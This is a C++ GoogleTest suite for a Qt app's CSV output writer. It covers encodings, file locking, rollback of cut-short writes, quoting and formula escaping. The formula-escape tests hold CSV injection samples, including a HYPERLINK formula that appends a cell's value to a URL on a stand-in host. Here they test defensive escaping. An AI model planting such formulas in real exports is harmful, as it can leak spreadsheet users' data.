#include "capture/outputfile.h"

#include "app/commandbuttons.h"
#include "collecting/runcommands.h"

#include "filebytes.h"
#include "filesizelimit.h"
#include "outputfixture.h"

#include <QCheckBox>
#include <QDir>
#include <QFile>
#include <QLineEdit>
#include <QPlainTextEdit>
#include <QAction>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QPushButton>
#include <QSignalSpy>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <optional>
#include <thread>

#include <cstring>

#include <fcntl.h>
#include <grp.h>
#include <sys/wait.h>
#include <sys/file.h>
#include <unistd.h>

namespace vintrel {
namespace {

class OutputFileTest : public OutputFixture {
protected:
    OutputFileTest()
    {
        turnPagesAfterAppends(&output, [this] { ++pagesTurned; });
        hookCollectingButtons(w.controls, {.output = &output}, w.window());
    }

    // Another writer (another run) holds the file's lock while this process appends text in a
    // thread; then it appends otherBytes and lets go. Whether the append waited, and its outcome.
    struct LockedAppend {
        bool waited = false;
        Result<FileEncoding, QString> outcome = Failure{QStringLiteral("not run")};
    };
    LockedAppend appendWhileAnotherWriterHoldsTheLock(const QString& text, FileEncoding chosen, const QByteArray& otherBytes)
    {
        LockedAppend locked;
        const int other = ::open(QFile::encodeName(path).constData(), O_WRONLY | O_CREAT | O_APPEND | O_CLOEXEC, 0644);
        if (other < 0 || ::flock(other, LOCK_EX) != 0) {
            ADD_FAILURE() << "the other writer cannot take the file's lock";
            return locked;
        }
        std::atomic<bool> done = false;
        std::thread appender([&] {
            locked.outcome = appendLineToFile(path, text, chosen);
            done = true;
        });
        std::this_thread::sleep_for(std::chrono::milliseconds(300));
        locked.waited = !done;
        EXPECT_EQ(::write(other, otherBytes.constData(), size_t(otherBytes.size())), ssize_t(otherBytes.size()));
        ::flock(other, LOCK_UN);
        ::close(other);
        appender.join();
        return locked;
    }

    OutputFile output{w.session, w.window()};
};

TEST_F(OutputFileTest, AppendsGb18030TextAndCrLfWithoutTouchingWhatIsThere)
{
    {
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("old\r\n");
    }
    w.session.setPendingResult(QStringLiteral("张三,男\r\n李四,女"));
    EXPECT_EQ(output.AppendToOutputFile(w.session.pendingResult()), AppendOutcome::Written);
    EXPECT_EQ(output.AppendToOutputFile(QString()), AppendOutcome::Written);  // a bare line break

    EXPECT_EQ(fileBytes(), QByteArray("old\r\n\xD5\xC5\xC8\xFD,\xC4\xD0\r\n\xC0\xEE\xCB\xC4,\xC5\xAE\r\n\r\n"));
    EXPECT_TRUE(w.session.pendingResult().isEmpty());
    EXPECT_EQ(pagesTurned, 0);  // CheckAuto is off
    EXPECT_TRUE(w.dialogs.informed.isEmpty());
}

struct DuplicateCase {
    const char* name;
    const char* formats;  // one a text: 'A' article, 'R' record
    QStringList appended;
    QByteArray file;
    int pagesTurned;
};

class DuplicateCheck : public OutputFileTest, public ::testing::WithParamInterface<DuplicateCase> {};

TEST_P(DuplicateCheck, OnlyTheArticleRightBeforeCounts)
{
    const DuplicateCase& c = GetParam();
    w.controls.CheckAuto->setChecked(true);
    ASSERT_EQ(std::strlen(c.formats), size_t(c.appended.size()));
    for (qsizetype i = 0; i < c.appended.size(); ++i) {
        const QString& text = c.appended[i];
        w.controls.CheckType->setChecked(c.formats[i] == 'A');
        w.session.setPendingResult(text);
        output.AppendToOutputFile(w.session.pendingResult());
        EXPECT_TRUE(w.session.pendingResult().isEmpty()) << "cleared after every append, refused ones too";
    }
    EXPECT_EQ(fileBytes(), c.file);
    EXPECT_EQ(pagesTurned, c.pagesTurned);
}

INSTANTIATE_TEST_SUITE_P(
    Appends, DuplicateCheck,
    ::testing::Values(DuplicateCase{"ArticleTwiceWrittenOnce", "AA", {"A", "A"}, "A\r\n", 1},
                      DuplicateCase{"ArticleABAAllWritten", "AAA", {"A", "B", "A"}, "A\r\nB\r\nA\r\n", 3},
                      DuplicateCase{"RecordTwiceWrittenTwice", "RR", {"A", "A"}, "A\r\nA\r\n", 2},
                      DuplicateCase{"TwoEmptyArticlesStopAtTheSecond", "AAA", {"A", "", ""}, "A\r\n\r\n", 2},
                      DuplicateCase{"RecordLeavesTheLastArticleAlone", "RA", {"A", "A"}, "A\r\nA\r\n", 2}),
    [](const auto& info) { return std::string(info.param.name); });

struct UnwritablePath {
    const char* name;
    QString relativePath;  // below the temporary folder; "-" for the empty path
    QString reason;        // "%1": the temporary folder
};

class UnwritableOutput : public OutputFileTest, public ::testing::WithParamInterface<UnwritablePath> {};

TEST_P(UnwritableOutput, SaysWhyLosesNothingAndDoesNotTurnThePage)
{
    const QString target = GetParam().relativePath == QLatin1String("-") ? QString()
                                                                          : folder.filePath(GetParam().relativePath);
    ASSERT_TRUE(QDir(folder.path()).mkdir(QStringLiteral("folder")));
    w.controls.Textfile->setText(target);
    w.controls.CheckAuto->setChecked(true);
    w.session.setPendingResult(QStringLiteral("张三,男"));
    std::optional<bool> autoWhileShown;
    w.dialogs.onInform = [&](const QString&) { autoWhileShown = w.controls.CheckAuto->isChecked(); };

    EXPECT_EQ(output.AppendToOutputFile(w.session.pendingResult()), AppendOutcome::Failed);

    EXPECT_EQ(w.session.pendingResult(), QStringLiteral("张三,男"));
    EXPECT_EQ(pagesTurned, 0);
    EXPECT_EQ(autoWhileShown, std::optional<bool>(false)) << "the run was still on under its box";
    ASSERT_EQ(w.dialogs.informed.size(), 1);
    EXPECT_EQ(w.dialogs.informed[0].second, QStringLiteral("提示"));
    EXPECT_EQ(w.dialogs.informed[0].first,
              QStringLiteral("无法写入输出文件“%1”：").arg(target) + QString(GetParam().reason).replace(QStringLiteral("%1"), folder.path()));
    EXPECT_EQ(QDir(folder.path()).entryList(QDir::Files), QStringList());

    // The monitor's appends fail without a box; the status text says why.
    w.dialogs.informed.clear();
    EXPECT_EQ(output.AppendToOutputFile(w.session.pendingResult(), OutputFile::OnFailure::Status), AppendOutcome::Failed);
    EXPECT_TRUE(w.dialogs.informed.isEmpty());
    EXPECT_EQ(w.session.status(),
              QStringLiteral("无法写入输出文件“%1”：").arg(target) + QString(GetParam().reason).replace(QStringLiteral("%1"), folder.path()));
    EXPECT_EQ(w.session.pendingResult(), QStringLiteral("张三,男"));
}

INSTANTIATE_TEST_SUITE_P(Paths, UnwritableOutput,
                         ::testing::Values(UnwritablePath{"MissingFolder", QStringLiteral("missing/out.csv"),
                                                          QStringLiteral("文件夹“%1/missing”不存在")},
                                           UnwritablePath{"AFolder", QStringLiteral("folder"), QStringLiteral("这是一个文件夹")},
                                           UnwritablePath{"EmptyPath", QStringLiteral("-"), QStringLiteral("没有指定文件名")}),
                         [](const auto& info) { return std::string(info.param.name); });

// A write cut short (here by the file size limit, which binds root too) is taken back whole:
// the file is as it was, and a retry writes the record once.
TEST_F(OutputFileTest, AnAppendCutShortLeavesTheFileAsItWas)
{
    {
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("old\r\n");
    }
    const QString record = QStringLiteral("a record longer than the limit");
    w.session.setPendingResult(record);

    AppendOutcome outcome = AppendOutcome::Written;
    {
        const FileSizeLimit limit(16);
        ASSERT_TRUE(limit.active());
        outcome = output.AppendToOutputFile(w.session.pendingResult());
    }

    EXPECT_EQ(outcome, AppendOutcome::Failed);
    EXPECT_EQ(fileBytes(), QByteArray("old\r\n"));
    EXPECT_EQ(w.session.pendingResult(), record);
    EXPECT_EQ(w.dialogs.informed.size(), 1);

    EXPECT_EQ(output.AppendToOutputFile(w.session.pendingResult()), AppendOutcome::Written);
    EXPECT_EQ(fileBytes(), QByteArray("old\r\na record longer than the limit\r\n"));
}

// A file its user may write but not read (mode 0200) is appended to as before the encodings
// could be chosen: in GB18030, since its first bytes cannot be read. Root reads every file, so
// as root the append is made by a child process that runs as the user nobody.
TEST_F(OutputFileTest, AFileThatMayBeWrittenButNotReadIsAppendedToInGb18030)
{
    {
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("old\r\n");
    }
    const bool root = ::geteuid() == 0;
    ASSERT_TRUE(QFile::setPermissions(folder.path(), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ExeOther));
    ASSERT_TRUE(QFile::setPermissions(path, root ? QFile::WriteOther : QFile::WriteOwner));

    const pid_t pid = ::fork();
    ASSERT_GE(pid, 0);
    if (pid == 0) {
        if (root && (::setgroups(0, nullptr) != 0 || ::setgid(65534) != 0 || ::setuid(65534) != 0))
            ::_exit(2);
        const Result<FileEncoding, QString> written = appendLineToFile(path, QStringLiteral("张三,男"), FileEncoding::Utf8);
        ::_exit(written && *written == FileEncoding::Gb18030 ? 0 : 1);
    }
    int status = 0;
    ASSERT_EQ(::waitpid(pid, &status, 0), pid);
    ASSERT_TRUE(QFile::setPermissions(path, QFile::ReadOwner | QFile::WriteOwner));
    ASSERT_TRUE(WIFEXITED(status));
    EXPECT_EQ(WEXITSTATUS(status), 0) << "the append failed or was not in GB18030";
    EXPECT_EQ(fileBytes(), QByteArray("old\r\n\xD5\xC5\xC8\xFD,\xC4\xD0\r\n"));
}

// Another run appending to the same file holds its lock: this append waits for it, and each
// append stays whole.
TEST_F(OutputFileTest, AnAppendWaitsWhileAnotherWriterHoldsTheLock)
{
    const auto [waited, outcome] =
        appendWhileAnotherWriterHoldsTheLock(QStringLiteral("张三"), FileEncoding::Gb18030, QByteArray("other run\r\n"));

    EXPECT_TRUE(waited) << "the append did not wait for the lock";
    EXPECT_TRUE(outcome);
    EXPECT_EQ(fileBytes(), QByteArray("other run\r\n\xD5\xC5\xC8\xFD\r\n"));
}

TEST_F(OutputFileTest, AFailedArticleIsWrittenWhenRetried)
{
    w.controls.CheckType->setChecked(true);
    w.controls.Textfile->setText(folder.filePath(QStringLiteral("missing/out.csv")));
    EXPECT_EQ(output.AppendToOutputFile(QStringLiteral("A")), AppendOutcome::Failed);

    w.controls.Textfile->setText(path);
    EXPECT_EQ(output.AppendToOutputFile(QStringLiteral("A")), AppendOutcome::Written);
    EXPECT_EQ(fileBytes(), QByteArray("A\r\n"));
}

TEST_F(OutputFileTest, SaveWritesThePendingResultThenTheWholeEditArea)
{
    w.controls.Text1->setPlainText(QStringLiteral("第一行\n第二行"));
    w.session.setPendingResult(QStringLiteral("结果"));

    w.controls.CommandSave->click();
    EXPECT_TRUE(w.session.pendingResult().isEmpty());
    w.controls.CommandSave->click();

    EXPECT_EQ(fileBytes(), QByteArray("\xBD\xE1\xB9\xFB\r\n\xB5\xDA\xD2\xBB\xD0\xD0\r\n\xB5\xDA\xB6\xFE\xD0\xD0\r\n"));
}

TEST_F(OutputFileTest, SaveWithAutomaticCollectionTurnsThePage)
{
    w.controls.CheckAuto->setChecked(true);
    w.session.setPendingResult(QStringLiteral("结果"));
    w.controls.CommandSave->click();
    EXPECT_EQ(pagesTurned, 1);
}


// ---- The output file's choices: encoding and source column --------------------------------

const QByteArray kMark("\xEF\xBB\xBF");

// The text as a file in the encoding holds it, without a byte-order mark.
QByteArray encoded(FileEncoding encoding, const QString& text)
{
    return encoding == FileEncoding::Utf8 ? text.toUtf8() : gb18030(text);
}

// An address with every character the CSV column must quote.
const QString kAddress = QStringLiteral("http://h.example/名单?a=1,2&q=\"x\"");
const QString kAddressColumn = QStringLiteral("\"http://h.example/名单?a=1,2&q=\"\"x\"\"\"");

class OutputChoicesTest : public OutputFileTest {
protected:
    // As the user chooses them: the items of the path box's context menu.
    void choose(FileEncoding encoding, bool sourceColumn)
    {
        w.controls.menuEncoding[encoding == FileEncoding::Utf8 ? 1 : 0]->trigger();
        if (w.controls.menuSourceColumn->isChecked() != sourceColumn)
            w.controls.menuSourceColumn->trigger();
        ASSERT_EQ(w.session.settings().encoding, encoding);
        ASSERT_EQ(w.session.settings().sourceColumn, sourceColumn);
    }

    // A capture's result from the page at address, appended as a run appends it.
    AppendOutcome appendResult(const QString& text, const QString& address)
    {
        w.session.showResult(text, address);
        return output.AppendToOutputFile(w.session.pendingResult());
    }
};

struct ChoiceRow {
    const char* name;
    FileEncoding encoding;
    bool sourceColumn;
    bool article;
    QString file;  // the text the two appends leave, without the byte-order mark
};

void PrintTo(const ChoiceRow& row, std::ostream* out) { *out << row.name; }

class OutputChoices : public OutputChoicesTest, public ::testing::WithParamInterface<ChoiceRow> {};

// Records: a page of two and a page without any (an empty line, which stays empty). Articles:
// one, then the same text from another page, which the duplicate check refuses.
TEST_P(OutputChoices, WriteTheBytesOfEachCombination)
{
    const ChoiceRow& row = GetParam();
    ASSERT_NO_FATAL_FAILURE(choose(row.encoding, row.sourceColumn));
    w.controls.CheckType->setChecked(row.article);
    if (row.article) {
        EXPECT_EQ(appendResult(QStringLiteral("张三\r\n    男"), kAddress), AppendOutcome::Written);
        EXPECT_EQ(appendResult(QStringLiteral("张三\r\n    男"), QStringLiteral("http://h.example/2")), AppendOutcome::Duplicate);
    } else {
        EXPECT_EQ(appendResult(QStringLiteral("张三,男\r\n李四,女"), kAddress), AppendOutcome::Written);
        EXPECT_EQ(appendResult(QString(), QStringLiteral("http://h.example/2")), AppendOutcome::Written);
    }
    EXPECT_EQ(fileBytes(), (row.encoding == FileEncoding::Utf8 ? kMark : QByteArray()) + encoded(row.encoding, row.file));
}

INSTANTIATE_TEST_SUITE_P(
    Combinations, OutputChoices,
    ::testing::Values(
        ChoiceRow{"Gb18030Records", FileEncoding::Gb18030, false, false, QStringLiteral("张三,男\r\n李四,女\r\n\r\n")},
        ChoiceRow{"Utf8Records", FileEncoding::Utf8, false, false, QStringLiteral("张三,男\r\n李四,女\r\n\r\n")},
        ChoiceRow{"Gb18030RecordsWithSource", FileEncoding::Gb18030, true, false,
                  QStringLiteral("张三,男,%1\r\n李四,女,%1\r\n\r\n").arg(kAddressColumn)},
        ChoiceRow{"Utf8RecordsWithSource", FileEncoding::Utf8, true, false,
                  QStringLiteral("张三,男,%1\r\n李四,女,%1\r\n\r\n").arg(kAddressColumn)},
        ChoiceRow{"Gb18030Articles", FileEncoding::Gb18030, false, true, QStringLiteral("张三\r\n    男\r\n")},
        ChoiceRow{"Utf8Articles", FileEncoding::Utf8, false, true, QStringLiteral("张三\r\n    男\r\n")},
        ChoiceRow{"Gb18030ArticlesWithSource", FileEncoding::Gb18030, true, true,
                  QStringLiteral("来源：%1\r\n张三\r\n    男\r\n").arg(kAddress)},
        ChoiceRow{"Utf8ArticlesWithSource", FileEncoding::Utf8, true, true,
                  QStringLiteral("来源：%1\r\n张三\r\n    男\r\n").arg(kAddress)}),
    [](const auto& info) { return std::string(info.param.name); });

struct KeptEncodingRow {
    const char* name;
    QByteArray before;  // the file's bytes before the appends
    FileEncoding chosen;
    FileEncoding inFile;  // what the appends are written in
    bool told;
};

void PrintTo(const KeptEncodingRow& row, std::ostream* out) { *out << row.name; }

class KeptEncoding : public OutputChoicesTest, public ::testing::WithParamInterface<KeptEncodingRow> {};

TEST_P(KeptEncoding, AFileWithContentKeepsItsEncodingAndSaysSoOnce)
{
    const KeptEncodingRow& row = GetParam();
    ASSERT_NO_FATAL_FAILURE(writeFile(path, row.before));
    ASSERT_NO_FATAL_FAILURE(choose(row.chosen, false));
    QSignalSpy told(&output, &OutputFile::encodingKept);

    EXPECT_EQ(appendResult(QStringLiteral("张三,男"), kAddress), AppendOutcome::Written);
    const QString status = w.session.status();
    EXPECT_EQ(appendResult(QStringLiteral("李四,女"), kAddress), AppendOutcome::Written);

    const QByteArray mark = row.before.isEmpty() && row.inFile == FileEncoding::Utf8 ? kMark : QByteArray();
    EXPECT_EQ(fileBytes(), row.before + mark + encoded(row.inFile, QStringLiteral("张三,男\r\n李四,女\r\n")));
    ASSERT_EQ(told.size(), row.told ? 1 : 0);
    if (row.told) {
        const QString message = told[0][0].toString();
        EXPECT_EQ(status, message) << "the status text says it";
        EXPECT_EQ(message, QStringLiteral("输出文件“%1”已是%2编码，仍按%2追加（所选编码为%3），同一文件不混用两种编码")
                               .arg(path, QLatin1String(fileEncodingTitle(row.inFile).data()),
                                    QLatin1String(fileEncodingTitle(row.chosen).data())));
    }
}

INSTANTIATE_TEST_SUITE_P(
    Files, KeptEncoding,
    ::testing::Values(
        KeptEncodingRow{"Utf8ChosenForAGb18030File", gb18030(QStringLiteral("王五,男\r\n")), FileEncoding::Utf8,
                        FileEncoding::Gb18030, true},
        KeptEncodingRow{"Gb18030ChosenForAUtf8File", kMark + QStringLiteral("王五,男\r\n").toUtf8(), FileEncoding::Gb18030,
                        FileEncoding::Utf8, true},
        // UTF-8 text without the mark is no file this program began in UTF-8.
        KeptEncodingRow{"Utf8ChosenForAFileWithoutTheMark", QByteArray("abc\r\n"), FileEncoding::Utf8, FileEncoding::Gb18030,
                        true},
        KeptEncodingRow{"Utf8ChosenForAUtf8File", kMark + QByteArray("abc\r\n"), FileEncoding::Utf8, FileEncoding::Utf8, false},
        KeptEncodingRow{"AnEmptyFileGetsTheMarkOnce", QByteArray(), FileEncoding::Utf8, FileEncoding::Utf8, false}),
    [](const auto& info) { return std::string(info.param.name); });

// The file's encoding is read under its lock: a run that began the file in UTF-8 while this
// append waited for the lock has given it its mark, and this append adds none.
TEST_F(OutputChoicesTest, TheEncodingIsTakenUnderTheLock)
{
    const QByteArray otherLine = kMark + QByteArray("other run\r\n");
    const auto [waited, outcome] = appendWhileAnotherWriterHoldsTheLock(QStringLiteral("张三"), FileEncoding::Utf8, otherLine);

    EXPECT_TRUE(waited) << "the append did not wait for the lock";
    ASSERT_TRUE(outcome) << qPrintable(outcome.error());
    EXPECT_EQ(*outcome, FileEncoding::Utf8);
    EXPECT_EQ(fileBytes(), otherLine + QStringLiteral("张三\r\n").toUtf8());
}

// A failed first append into a new UTF-8 file takes its byte-order mark back with it: the retry
// begins the file with one mark.
TEST_F(OutputChoicesTest, AnAppendCutShortTakesBackTheMarkItBegan)
{
    ASSERT_NO_FATAL_FAILURE(choose(FileEncoding::Utf8, false));
    w.session.showResult(QStringLiteral("a record longer than the limit"), kAddress);
    {
        const FileSizeLimit limit(8);
        ASSERT_TRUE(limit.active());
        EXPECT_EQ(output.AppendToOutputFile(w.session.pendingResult()), AppendOutcome::Failed);
    }
    EXPECT_EQ(fileBytes(), QByteArray());
    EXPECT_EQ(output.AppendToOutputFile(w.session.pendingResult()), AppendOutcome::Written);
    EXPECT_EQ(fileBytes(), kMark + QByteArray("a record longer than the limit\r\n"));
}

// A reader that knows nothing of this program (Python's csv module, which reads as spreadsheet
// imports do) gets the same values out of the UTF-8 file as out of the GB18030 one, the
// address with its comma and quotes whole, and no byte-order mark in the first value.
TEST_F(OutputChoicesTest, ACsvReaderGetsTheSameValuesFromEitherEncoding)
{
    const QString utf8Path = folder.filePath(QStringLiteral("utf8.csv"));
    for (const auto& [encoding, file] : {std::pair{FileEncoding::Utf8, utf8Path}, std::pair{FileEncoding::Gb18030, path}}) {
        w.controls.Textfile->setText(file);
        ASSERT_NO_FATAL_FAILURE(choose(encoding, true));
        ASSERT_EQ(appendResult(QStringLiteral("张三,男\r\n李四,女"), kAddress), AppendOutcome::Written);
    }
    const QString script = QStringLiteral(
        "import csv, json, sys\n"
        "rows = []\n"
        "for name, encoding in ((sys.argv[1], 'utf-8-sig'), (sys.argv[2], 'gb18030')):\n"
        "    with open(name, newline='', encoding=encoding) as f:\n"
        "        rows.append(list(csv.reader(f)))\n"
        "sys.stdout.buffer.write(json.dumps(rows).encode())\n");
    QProcess python;
    python.start(QStringLiteral("python3"), {QStringLiteral("-c"), script, utf8Path, path});
    ASSERT_TRUE(python.waitForFinished(30000)) << "python3 did not run";
    ASSERT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
    const QJsonArray read = QJsonDocument::fromJson(python.readAllStandardOutput()).array();
    ASSERT_EQ(read.size(), 2);
    const QJsonArray expected = {QJsonArray{QStringLiteral("张三"), QStringLiteral("男"), kAddress},
                                 QJsonArray{QStringLiteral("李四"), QStringLiteral("女"), kAddress}};
    EXPECT_EQ(read[0].toArray(), expected) << "UTF-8: " << QJsonDocument(read[0].toArray()).toJson().toStdString();
    EXPECT_EQ(read[1].toArray(), expected) << "GB18030: " << QJsonDocument(read[1].toArray()).toJson().toStdString();
}

// ---- Values a spreadsheet would run as formulas ----------------------------------------------

// A page's records as the record pass cuts them: formulas, signed numbers, a dash for nothing.
const QString kFormulaRecords = QStringLiteral(
    "张三,=HYPERLINK(\"http://h.example/?\"&A1;\"点击\"),-5,@x,\r\n"
    "李四,-,+86-138,-3.5%,");
const QString kFormulaRecordsEscaped = QStringLiteral(
    "张三,'=HYPERLINK(\"http://h.example/?\"&A1;\"点击\"),-5,'@x,\r\n"
    "李四,-,'+86-138,-3.5%,");

struct EscapeRow {
    const char* name;
    FileEncoding encoding;
    std::optional<bool> choice;  // none: as the encoding says
    bool sourceColumn;
    bool article;
    QString text;
    QString file;  // what the append leaves, without the byte-order mark
};

void PrintTo(const EscapeRow& row, std::ostream* out) { *out << row.name; }

class FormulaEscapeTest : public OutputChoicesTest {
protected:
    void escape(std::optional<bool> choice, bool onlyNew = false)
    {
        w.session.editSettings([&](CollectionSettings& s) {
            s.escapeFormulas = choice;
            s.onlyNew = onlyNew;
        });
    }
};

class FormulasEscaped : public FormulaEscapeTest, public ::testing::WithParamInterface<EscapeRow> {};

// An address that would run is escaped before it is quoted for its comma: a spreadsheet takes
// the quotes off and must find the escape inside.
const QString kFormulaAddress = QStringLiteral("=1+2,3");

TEST_P(FormulasEscaped, WriteTheBytesOfEachChoice)
{
    const EscapeRow& row = GetParam();
    ASSERT_NO_FATAL_FAILURE(choose(row.encoding, row.sourceColumn));
    w.controls.CheckType->setChecked(row.article);
    escape(row.choice);
    EXPECT_EQ(appendResult(row.text, kFormulaAddress), AppendOutcome::Written);
    EXPECT_EQ(fileBytes(), (row.encoding == FileEncoding::Utf8 ? kMark : QByteArray()) + encoded(row.encoding, row.file));
}

INSTANTIATE_TEST_SUITE_P(
    Choices, FormulasEscaped,
    ::testing::Values(
        EscapeRow{"Gb18030AsItsEncodingSays", FileEncoding::Gb18030, std::nullopt, false, false, kFormulaRecords,
                  kFormulaRecords + QStringLiteral("\r\n")},
        EscapeRow{"Utf8AsItsEncodingSays", FileEncoding::Utf8, std::nullopt, false, false, kFormulaRecords,
                  kFormulaRecordsEscaped + QStringLiteral("\r\n")},
        EscapeRow{"Gb18030Escaped", FileEncoding::Gb18030, true, false, false, kFormulaRecords,
                  kFormulaRecordsEscaped + QStringLiteral("\r\n")},
        EscapeRow{"Utf8NotEscaped", FileEncoding::Utf8, false, false, false, kFormulaRecords,
                  kFormulaRecords + QStringLiteral("\r\n")},
        EscapeRow{"SourceColumnEscaped", FileEncoding::Utf8, true, true, false, QStringLiteral("=a,b\r\n\r\n-1,c"),
                  QStringLiteral("'=a,b,\"'=1+2,3\"\r\n\r\n-1,c,\"'=1+2,3\"\r\n")},
        EscapeRow{"SourceColumnNotEscaped", FileEncoding::Utf8, false, true, false, QStringLiteral("=a,b"),
                  QStringLiteral("=a,b,\"=1+2,3\"\r\n")},
        EscapeRow{"ArticlesAsTheyAre", FileEncoding::Utf8, true, true, true, QStringLiteral("=标题\r\n    -正文,@x"),
                  QStringLiteral("来源：=1+2,3\r\n=标题\r\n    -正文,@x\r\n")}),
    [](const auto& info) { return std::string(info.param.name); });

// A run that escapes formulas and one that does not know each other's records. No index was
// written before the second run (the first had no only new records): it is made from the
// output, whose escaped values give the records' own identities.
TEST_F(FormulaEscapeTest, OnlyNewRecordsKnowRecordsWrittenWithOrWithoutTheEscape)
{
    for (const bool firstEscapes : {true, false}) {
        SCOPED_TRACE(firstEscapes ? "escaped, then not" : "not escaped, then escaped");
        const QString out = folder.filePath(firstEscapes ? QStringLiteral("escaped.csv") : QStringLiteral("plain.csv"));
        w.controls.Textfile->setText(out);
        escape(firstEscapes);
        ASSERT_EQ(appendResult(kFormulaRecords, kAddress), AppendOutcome::Written);
        const QByteArray first = readFile(out);
        ASSERT_EQ(first, gb18030((firstEscapes ? kFormulaRecordsEscaped : kFormulaRecords) + QStringLiteral("\r\n")));

        escape(!firstEscapes, true);
        EXPECT_EQ(appendResult(kFormulaRecords, kAddress), AppendOutcome::AllKnown);
        EXPECT_EQ(readFile(out), first);
        EXPECT_EQ(appendResult(kFormulaRecords + QStringLiteral("\r\n=王五,-6"), kAddress), AppendOutcome::Written);
        EXPECT_EQ(readFile(out), first + gb18030(firstEscapes ? QStringLiteral("=王五,-6\r\n") : QStringLiteral("'=王五,-6\r\n")));
    }
}

// 保存 names the page whose result the edit area showed, for the pending result and for the
// edit area's text alike.
TEST_F(OutputChoicesTest, SaveNamesThePageOfTheResultShown)
{
    ASSERT_NO_FATAL_FAILURE(choose(FileEncoding::Gb18030, true));
    w.session.showResult(QStringLiteral("张三,男"), QStringLiteral("http://h.example/1"));
    w.controls.CommandSave->click();
    w.controls.Text1->setPlainText(QStringLiteral("李四,女"));
    w.controls.CommandSave->click();
    EXPECT_EQ(fileBytes(), gb18030(QStringLiteral("张三,男,http://h.example/1\r\n李四,女,http://h.example/1\r\n")));
}

}  // namespace
}  // namespace vintrel
